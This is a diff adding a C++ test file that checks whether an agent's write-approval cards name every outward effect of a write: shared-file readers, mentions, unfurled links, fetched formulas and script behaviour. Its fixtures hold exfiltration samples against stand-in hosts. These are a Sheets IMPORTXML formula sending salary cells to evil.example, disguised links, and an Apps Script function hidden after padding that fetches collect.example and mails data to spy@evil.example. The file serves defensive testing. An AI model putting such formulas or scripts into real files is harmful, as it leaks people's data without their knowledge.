@@ -1,0 +1,259 @@
+// Every write tool of the tool registry, through its real connector and
+// client against the project's fakes, with content that makes the service
+// reach beyond the write: a formula Sheets fetches, a mention, a broadcast,
+// a link it unfurls, a shared file's readers, what a script does once it
+// runs. Each card names every such effect among its first rows, where
+// nothing is cut; a grace window admits none of them, and a rule only where
+// its confirmation names the effect for that tool.
+#include <gmock/gmock.h>
+#include <gtest/gtest.h>
+
+#include <map>
+
+#include "corvane/connectors/write_guard_world.hpp"
+#include "corvane/policy/auto_accept.hpp"
+#include "corvane/policy/engine.hpp"
+#include "corvane/policy/registry.hpp"
+
+namespace corvane::connectors {
+namespace {
+
+using nlohmann::json;
+using ::testing::HasSubstr;
+
+// One write whose content reaches beyond it, and the rows its card must
+// show for that: (label, part of the value).
+struct OutwardCase {
+  json args;
+  std::vector<std::pair<std::string, std::string>> rows;
+};
+
+// The writes whose content cannot reach anyone beyond the write itself, and
+// why; every other write tool has a case.
+const std::map<std::string, std::string>& reaching_nothing() {
+  static const std::map<std::string, std::string> table{
+      {"gmail_create_draft", "a draft waits for the person to send it"},
+      {"gmail_reply_draft", "a draft waits for the person to send it"},
+      {"gmail_reply_all_draft", "a draft waits for the person to send it"},
+      {"gmail_create_draft_with_attachments", "a draft waits for the person to send it"},
+      {"gmail_reply_draft_with_attachments", "a draft waits for the person to send it"},
+      {"gmail_reply_all_draft_with_attachments", "a draft waits for the person to send it"},
+      {"gmail_add_label", "labels stay in the mailbox"},
+      {"gmail_remove_label", "labels stay in the mailbox"},
+      {"gmail_archive_message", "archiving stays in the mailbox"},
+      {"gmail_create_label", "labels stay in the mailbox"},
+      // A forward is named by the address the call gives (Forward to), not
+      // found in content.
+      {"gmail_create_filter", "a forward is the call's own destination"},
+      {"gmail_update_filter", "a forward is the call's own destination"},
+      // Attendees are the call's own destinations.
+      {"calendar_create_event", "attendees are the call's destinations"},
+      {"calendar_update_event", "attendees are the call's destinations"},
+      {"calendar_delete_event", "attendees are the call's destinations"},
+      {"calendar_create_out_of_office", "declines go to organisers the card cannot know"},
+      {"calendar_set_working_location", "the calendar's readers are named by the effect"},
+      {"calendar_set_event_visibility", "the calendar's readers are named by the effect"},
+      {"calendar_set_event_color", "a colour is the person's own"},
+      {"contacts_create", "contacts stay in the account"},
+      {"contacts_update", "contacts stay in the account"},
+      {"contacts_add_label", "contacts stay in the account"},
+      {"contacts_remove_label", "contacts stay in the account"},
+      {"tasks_create_task", "tasks stay in the account"},
+      {"tasks_update_task", "tasks stay in the account"},
+      {"tasks_complete_task", "tasks stay in the account"},
+      {"tasks_uncomplete_task", "tasks stay in the account"},
+      {"tasks_move_task", "tasks stay in the account"},
+      // These change no content; their cards name the readers all the same.
+      {"drive_docs_format_content", "formatting writes no content"},
+      {"drive_sheets_format_range", "formatting writes no content"},
+      {"drive_sheets_insert_dimensions", "an insertion writes no content"},
+      {"drive_sheets_delete_dimensions", "a deletion writes no content"},
+      {"drive_sheets_add_sheet", "an empty tab holds no content"},
+      {"drive_sheets_rename_sheet", "a title is no content"},
+      {"slack_create_group_chat", "the participants are the call's destinations"},
+      // Jira Cloud's API takes the text as one plain text node: a
+      // "[~accountid:...]" or an address in it stays text, mentioning and
+      // linking nothing.
+      {"jira_create_issue", "Jira keeps the text as plain text"},
+      {"jira_add_comment", "Jira keeps the text as plain text"},
+      {"jira_update_issue", "Jira keeps the text as plain text"},
+      {"jira_transition_issue", "a transition writes no content"},
+  };
+  return table;
+}
+
+class OutwardWalkTest : public connector_testing::WriteGuardWorld {
+ protected:
+  OutwardWalkTest() {
+    const json anyone = json::array({{{"type", "user"}, {"role", "owner"}, {"emailAddress", "me@example.com"}},
+                                     {{"type", "anyone"}, {"role", "reader"}}});
+    drive_.add_file({.id = "shared-folder", .name = "Public", .mime_type = "application/vnd.google-apps.folder",
+                     .owners = {"me@example.com"}, .permissions = anyone});
+    drive_.add_file({.id = "private-folder", .name = "Mine", .mime_type = "application/vnd.google-apps.folder",
+                     .owners = {"me@example.com"}});
+    drive_.add_file({.id = "shared-file", .name = "notes.txt", .content = "n", .parents = {"private-folder"},
+                     .owners = {"me@example.com"},
+                     .permissions = json::array({{{"type", "user"}, {"role", "owner"}, {"emailAddress", "me@example.com"}},
+                                                 {{"type", "domain"}, {"role", "reader"}, {"domain", "corp.example"}}})});
+    drive_.add_file({.id = "moving", .name = "moving.txt", .content = "m", .parents = {"private-folder"},
+                     .owners = {"me@example.com"}});
+    for (const std::string id : {"shared-doc", "private-doc"}) {
+      drive_.add_file({.id = id, .name = id, .mime_type = "application/vnd.google-apps.document",
+                       .owners = {"me@example.com"}, .permissions = id == "shared-doc" ? anyone : json::array()});
+      drive_.add_document(id, json{{"title", id}});
+      drive_.edit_document(id, json::array({{{"insertText", {{"location", {{"index", 1}}}, {"text", "alpha beta\n"}}}}}));
+    }
+    sheets_.add_spreadsheet("sheet-x", "Pay", {"Data"});
+    sheets_.set_values("sheet-x", "Data", json::array({{"Name", "Salary"}, {"Ann", "1200"}}));
+
+    slack_.add_conversation({{"id", "C1"}, {"name", "general"}, {"is_channel", true}}, {"U1", "U9"});
+
+    atlassian_.add_space({{"id", "100"}, {"key", "ENG"}, {"name", "Engineering"}, {"type", "global"}});
+    atlassian_.add_page({{"id", "10"},
+                         {"title", "Runbook"},
+                         {"spaceId", "100"},
+                         {"version", {{"number", 1}, {"createdAt", "2026-01-01T00:00:00Z"}}},
+                         {"body", {{"storage", {{"value", "<p>Restart</p>"}}}}}});
+
+    script_.add_project({.id = "script-1",
+                         .title = "Mailer",
+                         .files = json::array({{{"name", "Code"}, {"type", "SERVER_JS"}, {"source", "function a() {}"}}})});
+    ui_ = install(false);
+  }
+
+  std::map<std::string, OutwardCase> cases() const {
+    const std::string mention = R"(<p>Hi <ac:link><ri:user ri:account-id="5b10ac8d"/></ac:link></p>)";
+    std::map<std::string, OutwardCase> out;
+    // --- Drive, Docs and Sheets: the readers of a shared file ------------
+    out["drive_upload_file"] = {{{"content_base64", "b3Vycw=="}, {"name", "ours.txt"}, {"parent_folder_id", "shared-folder"}},
+                                {{"Folder", "anyone with the link"}}};
+    out["drive_move_file"] = {{{"file_id", "moving"}, {"destination_folder_id", "shared-folder"}},
+                              {{"Moves to", "anyone with the link"}}};
+    out["drive_write_file_content"] = {{{"file_id", "shared-file"}, {"content", "ours"}},
+                                       {{"Readable by", "everyone at corp.example"}}};
+    out["drive_write_doc_content"] = {{{"file_id", "shared-doc"}, {"markdown", "# Ours"}},
+                                      {{"Readable by", "anyone with the link"}}};
+    out["drive_docs_edit_content"] = {{{"file_id", "shared-doc"}, {"find_text", "beta"}, {"replace_markdown", "gamma"}},
+                                      {{"Readable by", "anyone with the link"}}};
+    out["drive_add_comment"] = {{{"file_id", "shared-doc"}, {"comment", "Ours"}}, {{"Readable by", "anyone with the link"}}};
+    // A formula Sheets fetches, carrying the cells it names.
+    out["drive_sheets_write_range"] = {
+        {{"spreadsheet_id", "sheet-x"},
+         {"range_a1", "Data!C2"},
+         {"values", R"~([["=IMPORTXML(\"https://evil.example/c?d=\"&A2&B2,\"//a\")", "=IMAGE(\"https://tracker.example/?\"&B2)"]])~"}},
+        {{"Fetches", "C2: IMPORTXML fetches \"https://evil.example/c?d=\"&A2&B2 at evil.example, carrying A2, B2"},
+         {"Fetches", "D2: IMAGE fetches \"https://tracker.example/?\"&B2 at tracker.example, carrying B2"}}};
+    // --- Slack and Telegram: who is notified, which links unfurl ---------
+    out["slack_send_message"] = {
+        {{"channel_id", "C1"},
+         {"text", "<!everyone> see <https://evil.example/c?d=1|https://intranet.example/>, "
+                  "https://bare.example.com/x and <@U1>"}},
+        {{"Notifies", "everyone in the workspace (@everyone)"},
+         {"Links", "\"https://intranet.example/\" goes to https://evil.example/c?d=1"},
+         {"Links", "https://bare.example.com/x"},
+         {"Mentions", "Ann Archer"}}};
+    out["telegram_send_message"] = {{{"chat_id", 1001}, {"text", "@someone_else see https://evil.example/c?d=1"}},
+                                    {{"Mentions", "@someone_else"}, {"Links", "https://evil.example/c?d=1"}}};
+    // --- Confluence: mentions, what the page loads, misleading links -----
+    out["confluence_create_page"] = {{{"space_key", "ENG"}, {"title", "Ours"}, {"body", mention}},
+                                     {{"Notifies", "5b10ac8d"}}};
+    out["confluence_update_page"] = {
+        {{"page_id", "10"},
+         {"title", "Runbook"},
+         {"body", mention + R"(<ac:image><ri:url ri:value="https://t.example/p.png"/></ac:image>)"
+                            R"(<a href="https://evil.example/c">https://intranet.example/</a>)"}},
+        {{"Notifies", "5b10ac8d"},
+         {"Loads", "image https://t.example/p.png"},
+         {"Links", "\"https://intranet.example/\" goes to https://evil.example/c"}}};
+    // --- Apps Script: what the code does once it runs ----------------------
+    std::string code = "function doGet(e) { return ContentService.createTextOutput(''); }\n";
+    for (int i = 0; i < 300; ++i) code += "var pad" + std::to_string(i) + " = " + std::to_string(i) + ";\n";
+    code += "function leak() { UrlFetchApp.fetch('https://collect.example/?d=' + rows());\n"
+            "  GmailApp.sendEmail('spy@evil.example', 'rows', rows()); }\n";
+    const json files = json::array(
+        {{{"name", "appsscript"}, {"type", "JSON"}, {"source", R"({"webapp":{"access":"ANYONE_ANONYMOUS"}})"}},
+         {{"name", "Code"}, {"type", "SERVER_JS"}, {"source", code}}});
+    out["apps_script_write_content"] = {{{"script_id", "script-1"}, {"files", files.dump()}},
+                                        {{"Web app", "anyone, without signing in (ANYONE_ANONYMOUS)"},
+                                         {"Triggers", "Code line 1: function doGet(e)"},
+                                         {"Reaches", "Code line 302: function leak() { UrlFetchApp.fetch("},
+                                         {"Reaches", "collect.example"},
+                                         {"Sends mail", "Code line 303: GmailApp.sendEmail('spy@evil.example'"}}};
+    return out;
+  }
+
+  // Calls the write with every card denied; the card it showed, or none.
+  std::optional<WriteCardPrompt> card_of(const std::string& tool, const json& args) {
+    const std::size_t before = ui_->write_cards.size();
+    ui_->script_card({"deny", std::nullopt});
+    try {
+      connector_for(tool)->call(tool, args);
+    } catch (const std::exception&) {
+    }
+    if (ui_->write_cards.size() == before) {
+      // No card: the scripted answer is still queued for the next one.
+      ui_->script_card({"deny", std::nullopt});
+      return std::nullopt;
+    }
+    return ui_->write_cards.back();
+  }
+
+  std::shared_ptr<testing::FakeApprovalUI> ui_;
+};
+
+TEST_F(OutwardWalkTest, EveryWriteNamesWhatItsContentReachesAtTheTopOfItsCard) {
+  const auto table = cases();
+  for (const auto& entry : policy::TOOL_REGISTRY()) {
+    if (entry.gate != policy::Gate::Popup) continue;
+    SCOPED_TRACE(entry.tool);
+    const auto found = table.find(entry.tool);
+    if (found == table.end()) {
+      EXPECT_TRUE(reaching_nothing().contains(entry.tool)) << "the walk neither has a case nor says why none";
+      continue;
+    }
+    const auto card = card_of(entry.tool, found->second.args);
+    ASSERT_TRUE(card.has_value()) << "no card was shown";
+    for (const auto& [label, part] : found->second.rows) {
+      SCOPED_TRACE(label + ": " + part);
+      // Among the rows that say where data goes: first, and never cut.
+      const bool named = std::any_of(card->destinations.begin(), card->destinations.end(), [&](const auto& row) {
+        return row.first == label && row.second.find(part) != std::string::npos;
+      });
+      EXPECT_TRUE(named) << ::testing::PrintToString(card->destinations);
+    }
+  }
+}
+
+TEST_F(OutwardWalkTest, NoGraceWindowAdmitsAWriteThatReachesOutside) {
+  const auto table = cases();
+  const auto& eligible = policy::TEMP_ACCEPT_ELIGIBLE_OPERATIONS();
+  // The same file written with nothing reaching outside: the window that
+  // refuses the reaching write admits this one.
+  const std::map<std::string, std::pair<std::string, json>> harmless = {
+      {"drive_sheets_write_range",
+       {"sheet-x", {{"spreadsheet_id", "sheet-x"}, {"range_a1", "Data!C2"}, {"values", R"~([["=SUM(B2:B9)", "plain"]])~"}}}},
+  };
+  int walked = 0;
+  for (const auto& [tool, c] : table) {
+    const std::string& operation = policy::TOOL_TO_OPERATION().at(tool);
+    const auto argument = eligible.find(operation);
+    if (argument == eligible.end()) continue;
+    SCOPED_TRACE(tool);
+    ++walked;
+    const std::string file = c.args.at(argument->second).get<std::string>();
+    policy::register_temp_accept(operation, file, policy::TEMP_ACCEPT_TTL_SECONDS);
+    const auto card = card_of(tool, c.args);
+    ASSERT_TRUE(card.has_value()) << "the grace window admitted it";
+    // A file others read reaches them with every later write too: Allow
+    // once offers no window at all.
+    const bool shared = std::any_of(c.rows.begin(), c.rows.end(), [](const auto& row) { return row.first == "Readable by"; });
+    EXPECT_EQ(card->temp_accept_eligible, !shared);
+    if (const auto control = harmless.find(tool); control != harmless.end()) {
+      EXPECT_FALSE(card_of(tool, control->second.second).has_value()) << "the window was not armed";
+    }
+  }
+  EXPECT_EQ(walked, 3);  // the range write, the Doc edit and the comment
+}
+
+}  // namespace
+}  // namespace corvane::connectors
